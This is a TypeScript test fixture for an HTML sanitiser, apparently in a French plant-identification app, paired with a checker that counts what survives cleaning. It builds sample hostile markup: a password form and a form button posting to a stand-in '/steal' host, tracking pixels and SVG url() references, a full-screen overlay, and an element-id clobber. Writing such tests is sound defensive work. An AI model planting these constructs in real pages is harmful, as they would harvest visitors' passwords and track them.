// Server HTML as an attacker (or a careless import) would write it: each construct that must not
// reach the visitor working, beside the in-page link that must keep working.

export const TRACKER = 'https://tracker.example';
export const OUTSIDE = 'https://outside.example';

/** A page of every hostile construct, around one in-page link to the search screen. */
export function hostilePage(siteUrl: string): string {
  return `<style>body, .page-content { background: rgb(255, 0, 0) !important; }</style>
<link rel="stylesheet" href="${OUTSIDE}/red.css">
<div data-hostile="layer" class="overlay-page" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.6)">Couche</div>
<form action="${OUTSIDE}/steal" method="post"><label>Mot de passe <input type="password" name="password"></label><textarea name="note"></textarea><select name="s"><option>1</option></select><button data-hostile="submit">Envoyer</button></form>
<p><a data-hostile="link" href="${OUTSIDE}/away" target="_blank"><span data-hostile="inner">Quitter l’application</span></a></p>
<p><img data-hostile="tracker" src="${TRACKER}/pixel.gif" alt="pixel"><img data-hostile="srcset" src="${siteUrl}/files/ok.jpg" srcset="${TRACKER}/set.png 2x" alt="photo du musée"><img data-hostile="relative" src="./resources/images/icons/user.png" alt="icône"></p>
<video poster="${TRACKER}/poster.jpg" src="${TRACKER}/film.mp4"></video>
<svg width="10" height="10"><image href="${TRACKER}/svg.png" width="10" height="10"></image></svg>
<svg width="10" height="10"><path data-hostile="paint" d="M0 0L10 10" fill="url(${TRACKER}/fill.svg#p)" stroke="url('${TRACKER}/stroke.svg#s')" mask="url(${TRACKER}/mask.svg#m)" clip-path="url(${TRACKER}/clip.svg#c)" filter="url(${TRACKER}/filter.svg#f)" marker-start="url(${TRACKER}/start.svg#a)" marker-mid="url(${TRACKER}/mid.svg#b)" marker-end="URL( ${TRACKER}/end.svg#c )"></path><circle data-hostile="local-paint" r="2" fill="url(#gradient)"></circle></svg>
<button data-hostile="popover" type="button" popovertarget="voile">Voir</button><div id="voile" popover>Voile</div>
<button data-hostile="form-button" form="registration" formaction="${OUTSIDE}/steal">Envoyer aussi</button>
<p id="homeView" data-hostile="clobber">Faux écran</p>
<p><button type="button" class="click" value="search">Identifier une plante</button></p>`;
}

/**
 * What stands of the hostile constructs under the root, once cleaned. Self-contained, so that a
 * browser journey can run it in the page as it stands.
 */
export function hostileLeftovers(root: Element) {
  const all = [...root.querySelectorAll('*')];
  const urlAttributes = [
    'src',
    'srcset',
    'href',
    'xlink:href',
    'poster',
    'background',
    'action',
    'formaction',
  ];
  const addresses = all.flatMap((element) =>
    urlAttributes.map((name) => element.getAttribute(name) ?? '').filter((value) => value !== ''),
  );
  return {
    styleSheets: root.querySelectorAll('style, link').length,
    styleAttributes: root.querySelectorAll('[style]').length,
    formFields: root.querySelectorAll('form, input, textarea, select').length,
    media: root.querySelectorAll('video, audio, source, image, use').length,
    popovers: root.querySelectorAll('[popover], [popovertarget]').length,
    formButtons: root.querySelectorAll('[form], [formaction]').length,
    // The app's own mark on a picture that could not load is not the page's doing. (Written out:
    // this function also runs inside the browser, where no import reaches.)
    foreignClasses: all
      .flatMap((element) => [...element.classList])
      .filter((name) => name !== 'click' && name !== 'x-picture-broken'),
    foreignAddresses: addresses.filter(
      (value) => !value.startsWith('./') && !/\/files\/ok\.jpg$/.test(value),
    ),
    // Paint, masks, clips, filters and markers that name a drawing elsewhere fetch it.
    outsideReferences: all.flatMap((element) =>
      [...element.attributes]
        .filter((attribute) => /url\s*\(\s*['"]?\s*(?!#)/i.test(attribute.value))
        .map((attribute) => attribute.name),
    ),
    appIds: root.querySelectorAll('#homeView').length,
    serverPicture: root.querySelector('[data-hostile="srcset"]')?.getAttribute('src') ?? null,
    appPicture: root.querySelector('[data-hostile="relative"]')?.getAttribute('src') ?? null,
    link: root.querySelectorAll('.click[value="search"]').length,
  };
}

/** The leftovers of a page cleaned as it must be. */
export function neutralised(siteUrl: string) {
  return {
    styleSheets: 0,
    styleAttributes: 0,
    formFields: 0,
    media: 0,
    popovers: 0,
    formButtons: 0,
    foreignClasses: [],
    foreignAddresses: [],
    outsideReferences: [],
    appIds: 0,
    serverPicture: `${siteUrl}/files/ok.jpg`,
    appPicture: './resources/images/icons/user.png',
    link: 1,
  };
}
